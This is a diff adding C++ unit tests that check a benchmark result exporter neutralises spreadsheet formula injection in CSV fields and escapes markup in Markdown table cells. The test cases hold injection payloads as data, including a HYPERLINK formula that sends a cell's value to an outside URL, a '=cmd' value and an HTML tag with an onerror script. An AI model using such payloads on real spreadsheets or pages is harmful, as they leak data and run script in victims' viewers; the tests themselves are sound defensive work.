@@ -34,6 +34,57 @@ TEST(ResultExportTest, CsvFieldsAndRecords) {
             "standard_deviation,,pi,15000,0.7071067811865476,,\r\n");
 }
 
+TEST(ResultExportTest, CsvTextThatASpreadsheetWouldEvaluateIsNeutralised) {
+  const struct {
+    std::string field;
+    std::string written;
+  } cases[] = {
+      {"=1+2", "'=1+2"},
+      {"+1-1", "'+1-1"},
+      {"-2+3", "'-2+3"},
+      {"@SUM(A1:A9)", "'@SUM(A1:A9)"},
+      {"\t=cmd", "'\t=cmd"},
+      {"\r=cmd", "\"'\r=cmd\""},
+      {"=HYPERLINK(\"http://x/?\"&A1,\"go\")", "\"'=HYPERLINK(\"\"http://x/?\"\"&A1,\"\"go\"\")\""},
+      {"-inf", "'-inf"},
+      {"-", "'-"},
+      {"a=b", "a=b"},
+      {" =1", " =1"},
+      // Numbers as PlainNumber writes them stay numbers, their sign included.
+      {"-0.5", "-0.5"},
+      {"-1e-05", "-1e-05"},
+      {"-1e+20", "-1e+20"},
+  };
+  for (const auto& c : cases) {
+    EXPECT_EQ(CsvField(c.field), c.written) << c.field;
+  }
+  EXPECT_EQ(CsvRecord({"=x", PlainNumber(-2.5L)}), "'=x,-2.5\r\n");
+}
+
+TEST(ResultExportTest, MarkdownCellsShowTextNotMarkup) {
+  const struct {
+    std::string cell;
+    std::string written;
+  } cases[] = {
+      {"a|b", "a\\|b"},
+      {"two\nlines\r", "two lines "},
+      {"C:\\bench", "C:\\\\bench"},
+      {"[click](http://evil/)", "\\[click\\](http://evil/)"},
+      {"![img](x)", "!\\[img\\](x)"},
+      {"<img src=x onerror=alert(1)>", "\\<img src=x onerror=alert(1)\\>"},
+      {"&lt;b&gt;", "\\&lt;b\\&gt;"},
+      {"*bold* _em_ ~~del~~", "\\*bold\\* \\_em\\_ \\~\\~del\\~\\~"},
+      {"`code`", "\\`code\\`"},
+      {"bench-1 (x86_64)", "bench-1 (x86\\_64)"},
+      {"Pi(15000)", "Pi(15000)"},
+  };
+  for (const auto& c : cases) {
+    EXPECT_EQ(MarkdownTable({"Machine [name]"}, {{c.cell}}),
+              "| Machine [name] |\n|:---|\n| " + c.written + " |\n")
+        << c.cell;
+  }
+}
+
 TEST(ResultExportTest, NumbersRoundTripAndMissingValuesStayEmpty) {
   EXPECT_EQ(std::stod(PlainNumber(0.1L + 0.2L)), static_cast<double>(0.1L + 0.2L));
   EXPECT_EQ(PlainNumber(std::numeric_limits<long double>::quiet_NaN()), "");
